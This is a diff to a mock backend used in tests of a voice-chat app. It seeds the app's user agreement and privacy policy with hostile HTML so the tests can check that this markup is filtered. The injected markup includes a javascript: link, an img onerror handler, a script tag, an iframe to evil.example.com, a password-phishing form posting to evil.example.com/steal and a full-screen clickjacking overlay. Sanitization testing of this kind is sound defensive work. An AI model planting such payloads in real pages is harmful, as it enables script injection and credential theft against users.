@@ -12,6 +12,19 @@ const SMS_TTL_MS = 5 * 60 * 1000
 const SMS_INTERVAL_MS = 60 * 1000
 
 /**
+ * Backend HTML is edited by people and may carry anything: the seeded agreements end with markup
+ * that would run script, cover the page or leave the app if it reached the DOM unfiltered. Each
+ * trick would set `window.__agreementHit`.
+ */
+const HOSTILE_FRAGMENT =
+  '<p>更多条款见<a href="javascript:window.__agreementHit=1" target="_blank">完整版本</a></p>' +
+  '<img src="x" onerror="window.__agreementHit=2">' +
+  '<script>window.__agreementHit=3</script>' +
+  '<iframe src="https://evil.example.com/frame"></iframe>' +
+  '<form action="https://evil.example.com/steal"><input name="password" placeholder="输入密码领奖励"><button>领取</button></form>' +
+  '<div onclick="window.__agreementHit=4" style="position:fixed;inset:0;background:rgba(255,0,0,.3)">点击领取福利</div>'
+
+/**
  * A WeChat authorization code, as the fake backend reads it, is "<openid>.<nonce>": the real
  * backend would exchange the code with WeChat for the openid. A code is good for one sign-in.
  */
@@ -25,10 +38,16 @@ export default function register(api) {
   /** phone → { code, sentAt } */
   const sms = new Map()
   const usedWxCodes = new Set()
+  /** Every login/bindshangji request: who asked, the code sent and the answer's errcode. */
+  const inviterBindings = []
   api.onReset(() => {
     sms.clear()
     usedWxCodes.clear()
+    inviterBindings.length = 0
   })
+
+  // Tests read which inviter codes were sent (the clipboard check after a WeChat sign-in).
+  api.state('bindshangji', () => inviterBindings)
 
   // Tests read the code that was "texted" to a phone.
   api.state('sms', (query) => {
@@ -126,6 +145,12 @@ export default function register(api) {
   )
 
   api.route('login/bindshangji', ({ params, uid }) => {
+    const reply = bindInviter(params, uid)
+    inviterBindings.push({ uid, shangji: params.shangji ?? null, errcode: reply.errcode })
+    return reply
+  })
+
+  function bindInviter(params, uid) {
     const user = db.user(uid)
     const code = String(params.shangji ?? '').trim()
     if (code === '') return fail('请输入邀请码')
@@ -136,7 +161,7 @@ export default function register(api) {
     user.shangji = inviter.id
     user.isshowshangji = 0
     return ok({ data: {} })
-  })
+  }
 
   api.route('login/setuserinfo', ({ params, uid }) => {
     const user = db.user(uid)
@@ -154,9 +179,11 @@ export default function register(api) {
         data: {
           about: {
             yonghuxieyi:
-              '<h3>用户协议</h3><p>欢迎使用语音聊天。注册即表示您同意遵守本协议及相关法律法规，文明发言，不发布违法违规内容。</p><p>Pellum为平台虚拟货币，仅限平台内使用，不可兑换为法定货币以外的任何财产。</p>',
+              '<h3>用户协议</h3><p>欢迎使用语音聊天。注册即表示您同意遵守本协议及相关法律法规，文明发言，不发布违法违规内容。</p><p>Pellum为平台虚拟货币，仅限平台内使用，不可兑换为法定货币以外的任何财产。</p>' +
+              HOSTILE_FRAGMENT,
             yinsizhengce:
-              '<h3>隐私政策</h3><p>我们仅收集提供服务所必需的信息：手机号用于登录与找回密码，麦克风用于语音聊天。</p><p>我们不会向第三方出售您的个人信息。</p>',
+              '<h3>隐私政策</h3><p>我们仅收集提供服务所必需的信息：手机号用于登录与找回密码，麦克风用于语音聊天。</p><p>我们不会向第三方出售您的个人信息。</p>' +
+              HOSTILE_FRAGMENT,
           },
         },
       }),
